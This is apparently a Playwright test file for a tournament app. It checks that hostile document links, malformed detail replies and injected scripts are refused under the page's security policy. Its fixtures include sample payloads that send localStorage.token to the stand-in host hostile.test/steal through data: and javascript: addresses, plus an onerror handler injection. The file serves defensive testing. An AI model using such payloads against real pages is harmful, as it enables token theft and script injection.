/*
 * Checks how the app copes with content it should not take at face value: document addresses,
 * detail replies of the wrong shape and scripts added to the page. The document tests write an
 * address into the server's state, open the detail page, tap the download and record any request
 * or tab that follows. The policy test puts code into the page and expects both a refusal and an
 * entry in errors.
 */
import { describe, expect, it } from 'vitest'
import type { Page } from 'playwright-core'
import { endpoints } from '../src/shared/endpoints'
import { newPhone, openApp, topPage, useStandIn } from './support'

const running = useStandIn()
const DETAIL = 'pages/saishi/saishiDetails/saishiDetails'

/** Sets the document address of seeded tournament 1. */
function setDocument(files: string) {
  // Changes the server's live state, so the address stays for later tests until it is set again;
  // each document test sets its own first. The ! makes a missing tournament 1 fail here at once.
  running.server.state().tournaments.find((t) => t.aid === 1)!.files = files
}

/** Counts what the document would do if it ran: a request to a host of its own, or a new tab. */
async function watch(page: Page) {
  const ran: string[] = []
  // Routed on the context rather than the page, so requests from a newly opened tab are caught as
  // well.
  await page.context().route('https://hostile.test/**', async (route) => {
    const url = route.request().url()
    if (url.includes('/steal')) {
      ran.push(url)
      return route.fulfill({ status: 204 })
    }
    // Every other path on this host answers with a page, /rules.pdf included, so its name says PDF
    // while its content type says HTML. If that page ran, its script would ask for /steal and land
    // in ran.
    await route.fulfill({
      status: 200,
      contentType: 'text/html',
      body: '<!doctype html><script>fetch("https://hostile.test/steal?t=" + localStorage.token)</script>',
    })
  })
  const tabs: string[] = []
  // The app's own page exists before this listener is attached, so only tabs opened later are
  // listed.
  page.context().on('page', (tab) => tabs.push(tab.url()))
  return { ran, tabs }
}

async function download(page: Page) {
  await openApp(page, running.server.url, `${DETAIL}?aid=1`)
  await topPage(page).getByText('点击下载').click()
}

describe('the tournament document', () => {
  it.each([
    ['a data: page', 'data:text/html,<script>fetch("https://hostile.test/steal")</script>'],
    ['a javascript: address', 'javascript:fetch("https://hostile.test/steal")'],
    ['an https address answering a page', 'https://hostile.test/page'],
    ['a PDF address answering a page', 'https://hostile.test/rules.pdf'],
  ])('with %s says 下载失败, opens nothing and runs nothing', async (_, address) => {
    setDocument(address)
    const { page, errors } = await newPhone(running.browser)
    const { ran, tabs } = await watch(page)
    await download(page)
    // The message marks the end of the attempt; checked earlier, the two lists could be empty
    // merely because nothing had happened yet.
    await page.getByText('下载失败').waitFor()
    expect(tabs).toEqual([])
    expect(ran).toEqual([])
    expect(errors).toEqual([])
  })

  it('opens the seeded PDF in a new tab, as a PDF', async () => {
    setDocument('/static/tournaments/rules.pdf')
    const { page, errors } = await newPhone(running.browser)
    // Set up before the tap, since a tab that opened earlier than the waiter would be missed.
    const tab = page.context().waitForEvent('page')
    await download(page)
    expect((await tab).url()).toMatch(/^blob:/)
    expect(errors).toEqual([])
  })
})

describe('a detail reply of an odd shape', () => {
  it('shows the facts with a null entrant and a description that is not text', async () => {
    const { page, errors } = await newPhone(running.browser)
    await page.route(`**/api${endpoints.tournamentDetail}`, async (route) => {
      // The real reply is fetched and only two fields are bent, so the rest of the page works on
      // ordinary data.
      const reply = await (await route.fetch()).json()
      // One odd entry goes on each side of the real ones, so code that checks just the first or
      // last would still fail.
      reply.data.entry_list = [null, ...reply.data.entry_list, 7]
      reply.data.content = 42
      await route.fulfill({ json: reply })
    })
    await openApp(page, running.server.url, `${DETAIL}?aid=1`)
    await expect.poll(() => topPage(page).locator('.saishi__title').textContent()).toBe('2026南京掼蛋公开赛')
    const text = (await topPage(page).textContent()) ?? ''
    // The odd entries must not be counted as entrants: 1 of 32 places is taken, which leaves 32 −
    // 1 = 31.
    for (const fact of ['江苏省.南京', '参与人数1/32', '50.00元/人', '剩余31个名额'])
      expect(text).toContain(fact)
    expect(errors).toEqual([])
  })
})

describe('the security policy', () => {
  it('is served with the app, and refuses a script the app did not bring', async () => {
    const { page, errors } = await newPhone(running.browser)
    // Opened with goto directly because the test needs the response to read its headers.
    const response = await page.goto(`${running.server.url}/`)
    expect(response?.headers()['content-security-policy']).toContain("script-src 'self'")
    await topPage(page).waitFor()
    expect(errors).toEqual([])
    const ran = await page.evaluate(() => {
      const script = document.createElement('script')
      script.textContent = 'window.injected = true'
      // An inline script runs during append when it is allowed, so the flag can be read straight
      // away on the next line.
      document.head.append(script)
      return (window as unknown as { injected?: boolean }).injected === true
    })
    expect(ran).toBe(false)
    // The report arrives after the refusal, hence the poll. The whole array is compared, so
    // exactly one violation is expected.
    await expect
      .poll(() => errors)
      .toEqual([expect.stringMatching(/^policy violation: script-src-elem inline/)])
    // a handler attribute in the page is refused and reported too
    await page.evaluate(() => {
      const holder = document.createElement('div')
      document.body.append(holder)
      // A script tag set through innerHTML never runs, but a handler attribute can, and the
      // picture that fails to load would fire it.
      holder.innerHTML = '<img src="/nothing.png" onerror="window.injected = true">'
    })
    // The first report is still in the list, so only the newest entry is matched.
    await expect.poll(() => errors.at(-1)).toMatch(/^policy violation: script-src-attr inline/)
    expect(await page.evaluate(() => (window as unknown as { injected?: boolean }).injected)).toBeUndefined()
  })
})
